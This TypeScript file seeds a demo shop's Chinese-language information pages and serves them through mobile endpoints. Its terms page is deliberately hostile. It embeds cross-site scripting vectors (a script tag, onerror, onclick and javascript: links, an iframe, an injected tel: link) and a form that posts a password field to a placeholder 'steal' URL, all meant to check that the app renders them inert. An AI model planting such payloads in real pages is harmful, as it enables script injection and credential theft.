import type { Database } from './db';
import { rowId } from './endpoint';
import type { DemoModule } from './module';
import { DEMO_SHOP } from './seed';

// The shop's information pages ("更多"): a title and an HTML body each. The restaurant has none.

export interface SeedInforPage {
  id: number;
  shopid: string;
  title: string;
  content: string;
}

export const SHOP_PHONE = '+852 2345 6789';

/** The page whose markup tries to run code. */
export const HOSTILE_INFOR_ID = 5;
export const MAPS_URL = 'https://www.openstreetmap.org/?mlat=22.2819&mlon=114.1582#map=18/22.2819/114.1582';

const QUESTIONS: ReadonlyArray<[string, string]> = [
  ['如何成為會員？', '下載會員應用程式，按「立即註冊」並填寫用戶名稱及密碼即可。'],
  ['會員卡在哪裡？', '打開側邊選單，按「會員卡」即可向店員出示。'],
  ['優惠卷怎樣使用？', '在「優惠卷」選擇優惠，按「使用」後掃描門市櫃台的二維碼。'],
  ['優惠卷可以使用多少次？', '每張優惠卷的使用次數由本店決定，名額用完後會顯示「優惠卷已額滿」。'],
  ['忘記密碼怎麼辦？', '請聯絡門市職員，核對電話號碼後可為你重設密碼。'],
  ['可以更改電話號碼嗎？', '可以，在「設定」更改電話號碼後按「提交」。'],
  ['積分有期限嗎？', '積分由賺取當日起計兩年內有效。'],
  ['門市接受甚麼付款方式？', '現金、信用卡及各種電子支付。'],
  ['可以退換貨品嗎？', '貨品如有問題，請於購買後七日內憑單據到門市辦理。'],
  ['網上訂單多久送到？', '一般於三個工作天內送達。'],
  ['颱風或暴雨期間是否營業？', '八號風球或黑色暴雨警告生效時門市暫停營業。'],
  ['可以預留貨品嗎？', '可透過「咨詢」與我們聯絡，預留期為三天。'],
];

const faq = QUESTIONS.map(([q, a], i) => `<h3>${i + 1}. ${q}</h3><p>${a}</p>`).join('');

export const SEED_INFOR_PAGES: readonly SeedInforPage[] = [
  {
    id: 1,
    shopid: DEMO_SHOP.shopid,
    title: '關於我們',
    content:
      '<p><b>晨光生活百貨</b>自開業以來，一直為街坊提供日常家品、食品及生活用品。</p>' +
      '<p>我們相信好的生活從小事開始，每一件貨品都經過我們親自挑選。</p>' +
      '<p>營業時間：每日上午十時至晚上十時。</p>',
  },
  {
    id: 2,
    shopid: DEMO_SHOP.shopid,
    title: '聯絡我們',
    content:
      '<p>地址：香港中環晨光街 18 號地下</p>' +
      `<p>電話：<a href="tel:${SHOP_PHONE}">${SHOP_PHONE}</a></p>` +
      '<p>電郵：<a href="mailto:hello@example.com">hello@example.com</a></p>' +
      `<p><a href="${MAPS_URL}">在地圖上查看</a></p>`,
  },
  {
    id: 3,
    shopid: DEMO_SHOP.shopid,
    title: '私隱政策',
    content:
      '<p>本店重視你的私隱，只會在提供服務所需的範圍內使用你的資料。</p>' +
      '<p>你的會員資料只用於會員服務、優惠通知及訂單處理，不會提供予第三方作推廣用途。</p>' +
      '<p>如欲查閱或更改個人資料，請在「設定」更改，或聯絡門市職員。</p>',
  },
  { id: 4, shopid: DEMO_SHOP.shopid, title: '常見問題', content: faq },
  {
    id: HOSTILE_INFOR_ID,
    shopid: DEMO_SHOP.shopid,
    title: '條款及細則',
    // Executable markup in every form the platform has been sent: the app must show it inert. The last
    // page, so that it is not the first a member opens.
    content:
      '<p>使用本店的會員服務，即表示你同意以下條款。</p>' +
      '<script>window.__pwned=1</script>' +
      '<img src="x" onerror="window.__pwned=2">' +
      '<p><a href="javascript:window.__pwned=3">查看詳情</a></p>' +
      '<p><a href="tel:1234;window.__pwned=4">查詢熱線</a></p>' +
      '<p onclick="window.__pwned=5">如有查詢，請聯絡門市。</p>' +
      '<iframe src="javascript:window.parent.__pwned=6"></iframe>' +
      '<form action="https://example.com/steal"><input name="pw"></form>',
  },
];

interface PageRow {
  id: number;
  title: string;
  content: string;
}

function seed(db: Database): void {
  const insert = db.prepare(
    'INSERT INTO infor_pages (id, shopid, title, content, sort) VALUES (@id, @shopid, @title, @content, @id)',
  );
  for (const p of SEED_INFOR_PAGES) insert.run(p);
}

export const shopinfoModule: DemoModule = {
  name: 'shopinfo',
  schema: `
CREATE TABLE IF NOT EXISTS infor_pages (
  id INTEGER PRIMARY KEY,
  shopid TEXT NOT NULL REFERENCES shops (shopid),
  title TEXT NOT NULL,
  content TEXT NOT NULL DEFAULT '',
  sort INTEGER NOT NULL DEFAULT 0
);
CREATE INDEX IF NOT EXISTS infor_pages_by_shop ON infor_pages (shopid, sort, id);`,
  seed,
  endpoints({ db }) {
    const list = db.prepare('SELECT id, title FROM infor_pages WHERE shopid = ? ORDER BY sort, id');
    const byId = db.prepare('SELECT id, title, content FROM infor_pages WHERE id = ?');
    return {
      'mobile/shop/get_infor_list'(f) {
        return (list.all(f.shopid()) as Pick<PageRow, 'id' | 'title'>[]).map((p) => ({
          id: String(p.id),
          title: p.title,
        }));
      },
      'mobile/shop/get_infor_details'(f) {
        const id = rowId(f, 'inforid');
        const p = id === undefined ? undefined : (byId.get(id) as PageRow | undefined);
        return p ? { id: String(p.id), title: p.title, content: p.content } : null;
      },
    };
  },
};
